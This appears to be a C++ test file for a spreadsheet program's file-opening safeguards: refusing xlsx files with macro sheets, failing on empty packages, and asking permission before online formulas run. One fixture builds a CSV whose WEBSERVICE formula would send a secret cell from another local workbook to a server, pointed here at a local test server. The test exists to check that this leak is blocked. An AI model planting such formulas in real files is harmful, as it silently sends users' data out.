// What the open flow shows when a reader refuses a file: the reader's reason
// first, then the open's own message, and nothing is left open.
#include "tests/shell/files_fixture.h"

#include <cstdlib>

#include "formula/dispatch.h"
#include "functions/bodytable.h"
#include "functions/web.h"
#include "platform/internet.h"
#include "tests/functions/web_server.h"

namespace {

TEST_F(FilesTest, AReaderGivesItsReasonBeforeTheOpenFails) {
    std::ifstream in(std::string(GM_SOURCE_DIR) + "/tests/data/ooxml/macro_in_xlsx.xlsx", std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), {});
    ASSERT_FALSE(bytes.empty());
    ASSERT_TRUE(NewWorkbook());
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDOK);
    EXPECT_EQ(Open("refused.xlsx", bytes, true), 0);
    EXPECT_EQ(Messages(), "Cannot open xlsx file containing Macro sheets|Invalid data in input file|");
    EXPECT_EQ(OpenWorkbooks.count, 1);
    EXPECT_EQ(CurrentBook, 0);
}

// Packages that hold no sheet at all: an empty zip and one whose workbook
// lists no sheet. The open fails with its message; the program goes on.
TEST_F(FilesTest, AFileThatYieldsNoSheetFailsToOpen) {
    const std::string emptyZip = std::string("PK\x05\x06", 4) + std::string(18, '\0');
    ASSERT_EQ(emptyZip.size(), 22u);
    ASSERT_TRUE(NewWorkbook());
    for (const char* name : {"empty.xlsx", "empty.xlsm"}) {
        TestClearLog();
        EXPECT_EQ(Open(name, emptyZip, true), 0) << name;
        EXPECT_NE(Messages().find("Invalid data in input file"), std::string::npos) << name;
        EXPECT_EQ(OpenWorkbooks.count, 1) << name;
        EXPECT_EQ(CurrentBook, 0) << name;
        ASSERT_NE(ActiveBook(), nullptr);
        EXPECT_GT(ActiveBook()->sheets.count, 0);
    }
}

// A CSV that would send a local workbook's contents to a server: nothing is
// read and nothing is sent until the user says so.
TEST_F(FilesTest, AnOpenedFileConnectsAndReadsLinksOnlyWhenAllowed) {
    setenv("no_proxy", "127.0.0.1,localhost", 1);
    setenv("NO_PROXY", "127.0.0.1,localhost", 1);
    LocalHttpServer server;
    ASSERT_TRUE(server.Start());
    server.Route("/leak", "ok");
    RegisterFunctionBodies({FunctionBodyTable, size_t(FunctionBodyTableCount)});
    MakeFile("secret.csv", "password\n");
    const std::string csv = "=WEBSERVICE(\"" + server.Base() + "/leak?\"&[secret.csv]secret!A1)\n";
    ASSERT_TRUE(NewWorkbook());
    // The links question is answered No by the opener; the online question
    // is asked and answered No.
    TestClearLog();
    TestPushAnswer(kModalMessageBox, IDNO);
    ASSERT_EQ(Open("leak.csv", csv), 1);
    EXPECT_EQ(Messages(), "This workbook gets data from the Internet. Do you want to allow it?|");
    EXPECT_LT(FindWorkbookByName(&OpenWorkbooks, u"\\secret.csv"), 0); // not read
    EXPECT_EQ(Text(0, 0), "<not text>");
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    EXPECT_TRUE(server.Targets().empty());

    // A plain online formula in a file, allowed this time: it connects.
    TestPushAnswer(kModalMessageBox, IDYES);
    ASSERT_EQ(Open("plain.csv", "=WEBSERVICE(\"" + server.Base() + "/leak\")\n"), 1);
    ASSERT_TRUE(server.WaitForRequests(1));
    EXPECT_EQ(server.Targets(), std::vector<std::string>{"/leak"});
    for (i32 i = 0; i < 500 && WebRequests.count > 0 && WebRequestStatus(WebRequests.data[0]) == WebRequestPending; ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    FreeWebRequests();
}

} // namespace
